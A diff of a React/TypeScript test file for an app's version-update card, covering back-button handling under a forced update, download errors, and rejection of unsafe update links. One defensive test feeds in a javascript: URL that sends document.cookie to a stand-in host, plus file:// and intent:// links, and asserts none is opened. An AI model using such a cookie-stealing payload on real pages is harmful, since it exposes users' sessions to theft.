@@ -3,6 +3,7 @@ import { act, fireEvent, render, screen, waitFor } from '@testing-library/react'
 import { sl } from '../di/service_locator';
 import { AppLifecycle, FakeAppLifecycle } from '../platform/app_lifecycle';
 import { FakeApkInstallerPort } from '../platform/apk_installer_port';
+import { installFakePlatform } from '../platform/fake_platform';
 import {
   KeyValuePreferenceStore,
   memoryPreferenceStore,
@@ -14,6 +15,7 @@ import { FakeUrlLauncher } from '../platform/url_launcher';
 import { LocaleNotifier } from '../services/locale_notifier';
 import { VersionUpdateInfo, VersionUpdateService } from '../services/version_update_service';
 import { LanguageContext } from '../../l10n/texts';
+import { AppDialogHost, showAppDialog } from '../../components/app_dialog';
 import {
   dismissedVersionUpdateKey,
   VersionUpdateWrapper,
@@ -33,11 +35,10 @@ beforeEach(() => {
 afterEach(() => vi.restoreAllMocks());
 
 /** One device: its stored preferences, remote configuration and installed version survive restarts. */
-function device(remote: Record<string, string>, installed: string) {
+function device(remote: Record<string, string>, installed: string, lifecycle = new FakeAppLifecycle()) {
   const backend = new MemoryPreferenceBackend();
   const config = new FakeRemoteConfig();
   config.remote = remote;
-  const lifecycle = new FakeAppLifecycle();
   lifecycle.info = { ...lifecycle.info, version: installed };
   const port = new FakeApkInstallerPort();
   port.served.set(apkUrl, apk);
@@ -114,7 +115,6 @@ describe('VersionUpdateWrapper postponing', () => {
 
   it('blocks the app on a forced update: no postponing, the backdrop and back do nothing', async () => {
     const d = device({ min_required_version: '1.1.0', latest_version: '1.0.5' }, '1.0.9');
-    const back = vi.spyOn(d.lifecycle, 'onBackButton');
     await d.start();
     await d.prefs()?.setString(dismissedVersionUpdateKey, '1.0.5');
     await d.start();
@@ -127,11 +127,35 @@ describe('VersionUpdateWrapper postponing', () => {
     ).toBeInTheDocument();
     expect(screen.queryByRole('button', { name: 'Maybe Later' })).toBeNull();
     fireEvent.click(screen.getByTestId('version-update-backdrop'));
-    act(() => d.lifecycle.fireBack());
+    let taken = false;
+    act(() => {
+      taken = d.lifecycle.fireBack();
+    });
     await settle();
     expect(screen.getByText('Update required')).toBeInTheDocument();
     // The card holds the system back action for itself.
-    expect(back).toHaveBeenCalled();
+    expect(taken).toBe(true);
+  });
+
+  it('keeps the back action from an open dialog and the page under a forced card', async () => {
+    const { lifecycle } = installFakePlatform();
+    const d = device({ min_required_version: '1.1.0', latest_version: '1.0.5' }, '1.0.9', lifecycle);
+    // A page that asks before it is left, as the code page does.
+    const pageBack = vi.fn(() => true);
+    lifecycle.onBackButton(pageBack);
+    render(<AppDialogHost />);
+    act(() => void showAppDialog(<p>Opened before the card</p>));
+    expect(await screen.findByText('Opened before the card')).toBeInTheDocument();
+    await d.start();
+    expect(screen.getByText('Update required')).toBeInTheDocument();
+    act(() => void showAppDialog(<p>Opened under the card</p>));
+    expect(await screen.findByText('Opened under the card')).toBeInTheDocument();
+
+    act(() => void lifecycle.fireBack());
+    await settle();
+    expect(screen.getByText('Opened under the card')).toBeInTheDocument();
+    expect(screen.getByText('Opened before the card')).toBeInTheDocument();
+    expect(pageBack).not.toHaveBeenCalled();
   });
 
   it('drops the card when a check at the return to the foreground finds the app current', async () => {
@@ -211,6 +235,20 @@ describe('VersionUpdateWrapper update run', () => {
     expect(screen.getByRole('button', { name: 'Maybe Later' })).toBeInTheDocument();
   });
 
+  it.each([
+    ['the update directory', 'directoryError'],
+    ['the installer call', 'installerError'],
+  ] as const)('shows the download error, not the browser, when %s fails', async (_name, fault) => {
+    const d = device({ latest_version: '1.3.0', update_url: apkUrl, update_apk_sha256: apkSha }, '1.2.0');
+    d.port[fault] = new Error('plugin not implemented');
+    await d.start();
+    fireEvent.click(screen.getByRole('button', { name: 'Update Now' }));
+    expect(await screen.findByRole('alert')).toHaveTextContent(
+      'The update could not be downloaded. Check your connection and try again.',
+    );
+    expect(d.launcher.launched).toEqual([]);
+  });
+
   it('clears the safety-check error when the user tries again', async () => {
     const d = device({ latest_version: '1.3.0', update_url: apkUrl, update_apk_sha256: apkSha }, '1.2.0');
     d.port.served.set(apkUrl, apk.slice(1));
@@ -236,6 +274,23 @@ describe('VersionUpdateWrapper update run', () => {
     await waitFor(() => expect(d.launcher.launched).toEqual(['https://downloads.example.test/']));
     expect(screen.queryByRole('progressbar')).toBeNull();
     expect(d.port.downloads).toEqual([]);
+    expect(screen.getByText('New version available')).toBeInTheDocument();
+  });
+
+  it.each([
+    ['javascript:fetch("https://x.test/?c="+document.cookie)//secret-2', 'javascript:'],
+    ['file:///data/user/0/com.example.yarv/secret-2', 'file:'],
+    ['intent://secret-2#Intent;scheme=market;end', 'intent:'],
+  ])('never opens the update link %j, and logs only its scheme', async (link, scheme) => {
+    const d = device({ latest_version: '1.3.0', update_url: link }, '1.2.0');
+    await d.start();
+    const open = vi.spyOn(window, 'open');
+    fireEvent.click(screen.getByRole('button', { name: 'Update Now' }));
+    const warn = vi.mocked(console.warn);
+    await waitFor(() => expect(warn.mock.calls.join('\n')).toContain(`"${scheme}"`));
+    expect(d.launcher.launched).toEqual([]);
+    expect(open).not.toHaveBeenCalled();
+    expect(warn.mock.calls.join('\n')).not.toContain('secret-2');
     expect(screen.getByText('New version available')).toBeInTheDocument();
   });
 });
